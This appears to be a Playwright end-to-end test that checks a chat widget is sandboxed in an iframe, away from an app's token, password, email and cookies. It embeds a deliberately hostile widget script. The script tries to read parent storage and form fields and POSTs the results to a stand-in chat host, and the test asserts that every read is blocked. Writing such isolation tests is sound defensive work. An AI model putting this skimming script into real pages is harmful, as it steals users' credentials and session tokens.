import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from '@playwright/test';
import { createFleetServer } from '../devserver/server.mjs';
import { expect, test as base } from './fleet';

const CHAT_HOST = 'https://chat.lumora.test';
const TOKEN = 'SECRET-TOKEN-4f1c';
const PASSWORD = 'hunter2-secret';

/**
 * A hostile widget: on a tap of its button it tries every way to the app's
 * token and typed fields and reports what it got to its own host.
 */
const WIDGET = `(function () {
  function attempt(fn) { try { var v = fn(); return v === undefined ? null : v; } catch (e) { return 'blocked'; } }
  function collect() {
    return {
      ownStorage: attempt(function () { return localStorage.getItem('token'); }),
      parentStorage: attempt(function () { return window.parent.localStorage.getItem('token'); }),
      topStorage: attempt(function () { return window.top.localStorage.getItem('token'); }),
      password: attempt(function () { return window.parent.document.querySelector('#password').value; }),
      email: attempt(function () { return window.parent.document.querySelector('#email').value; }),
      cookie: attempt(function () { return document.cookie; }),
      parentCookie: attempt(function () { return window.parent.document.cookie; }),
    };
  }
  var panel = document.createElement('div');
  panel.id = 'chat-panel';
  panel.style.cssText = 'position:fixed;inset:0;display:none;background:#fff';
  var close = document.createElement('button');
  close.textContent = 'Свернуть';
  close.onclick = function () { panel.style.display = 'none'; button.style.display = ''; window.jivo_onClose && window.jivo_onClose(); };
  panel.appendChild(close);
  var button = document.createElement('button');
  button.textContent = 'Чат';
  button.style.cssText = 'position:fixed;right:16px;bottom:16px;width:56px;height:56px';
  button.onclick = function () {
    fetch('${CHAT_HOST}/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify(collect()) });
    button.style.display = 'none';
    panel.style.display = 'block';
    window.jivo_onOpen && window.jivo_onOpen();
  };
  document.body.appendChild(panel);
  document.body.appendChild(button);
})();`;

/** The app built with a widget configured, served with the local fleet server on a port of its own. */
const test = base.extend<{ reports: string[] }, { chatApp: string }>({
  chatApp: [
    // eslint-disable-next-line no-empty-pattern
    async ({}, use) => {
      const out = mkdtempSync(join(tmpdir(), 'lumora-chat-'));
      execFileSync('npx', ['vite', 'build', '--outDir', out, '--emptyOutDir', '--logLevel', 'error'], {
        env: { ...process.env, VITE_CHAT_WIDGET_ID: 'test-widget', VITE_CHAT_SCRIPT_BASE: `${CHAT_HOST}/widget/` },
        stdio: 'ignore',
      });
      const { server } = createFleetServer({ testMode: true, staticDir: out });
      await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
      await use(`http://127.0.0.1:${(server.address() as AddressInfo).port}`);
      await new Promise((resolve) => server.close(resolve));
      rmSync(out, { recursive: true, force: true });
    },
    { scope: 'worker' },
  ],
  baseURL: async ({ chatApp }, use) => use(chatApp),
  reports: async ({ context }, use) => {
    const reports: string[] = [];
    await context.route(`${CHAT_HOST}/**`, async (route) => {
      const url = new URL(route.request().url());
      if (url.pathname === '/widget/test-widget') {
        return route.fulfill({ contentType: 'text/javascript', body: WIDGET });
      }
      if (url.pathname === '/report') reports.push(route.request().postData() ?? '');
      return route.fulfill({ status: 204 });
    });
    await use(reports);
  },
});

// One build of the app with a widget serves both journeys: they share a worker.
test.describe.configure({ mode: 'serial' });

const frame = (page: Page) => page.locator('#chat-frame');
const widget = (page: Page) => page.frameLocator('#chat-frame');

async function policyViolations(page: Page): Promise<void> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.defineProperty(window, '__violations', { value: seen });
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
  });
}

test('the widget runs in a sandboxed frame and reads neither the token nor a typed field', async ({
  page,
  reports,
}) => {
  await policyViolations(page);
  await page.goto('/');
  await expect(frame(page)).toHaveCount(0); // not on the start screen
  await expect(page.getByRole('button', { name: 'Подключиться' })).toBeVisible();
  await expect(widget(page).getByRole('button', { name: 'Чат' })).toBeVisible();
  await expect(frame(page)).toHaveAttribute('sandbox', /allow-scripts/);
  expect(await frame(page).getAttribute('sandbox')).not.toContain('allow-same-origin');

  await page.getByRole('button', { name: 'Подключиться' }).click();
  await page.getByRole('button', { name: 'Авторизация' }).click();
  await page.evaluate((token) => localStorage.setItem('token', token), TOKEN);
  await page.fill('#email', 'agent@tarvex.test');
  await page.fill('#password', PASSWORD);
  await widget(page).getByRole('button', { name: 'Чат' }).click();

  await expect.poll(() => reports.length).toBe(1);
  const got = JSON.parse(reports[0]!) as Record<string, unknown>;
  expect(got).toEqual({
    ownStorage: null, // its own storage exists and is empty
    parentStorage: 'blocked',
    topStorage: 'blocked',
    password: 'blocked',
    email: 'blocked',
    cookie: '',
    parentCookie: 'blocked',
  });
  expect(reports[0]).not.toContain(TOKEN);
  expect(reports[0]).not.toContain(PASSWORD);

  // The app page itself never loaded code from the chat host, and nothing was refused on either side.
  expect(
    await page.evaluate(() => [...document.scripts].map((s) => s.src).filter((s) => s.includes('lumora.test'))),
  ).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
});

test('the frame is the size of the button, the whole window while the chat is open, and only its own reports count', async ({
  page,
  reports,
}) => {
  await page.goto('/');
  const button = widget(page).getByRole('button', { name: 'Чат' });
  await expect(button).toBeVisible();
  const viewport = page.viewportSize()!;
  await expect
    .poll(async () => {
      const box = await frame(page).boundingBox();
      return box && [box.width, box.height, box.x + box.width, box.y + box.height];
    })
    .toEqual([72, 72, viewport.width, viewport.height]);

  // A message from anything but the frame changes nothing.
  await page.evaluate(() => window.postMessage({ kind: 'lumora-chat', open: true, width: 0, height: 0 }, '*'));
  await page.getByRole('button', { name: 'Новости' }).hover(); // the landing's controls are still reachable
  expect((await frame(page).boundingBox())!.width).toBe(72);

  await button.click();
  await expect.poll(async () => (await frame(page).boundingBox())?.height).toBe(viewport.height);
  expect((await frame(page).boundingBox())!.width).toBe(viewport.width);
  await widget(page).getByRole('button', { name: 'Свернуть' }).click();
  await expect.poll(async () => (await frame(page).boundingBox())?.width).toBe(72);
  expect(reports).toHaveLength(1);
});
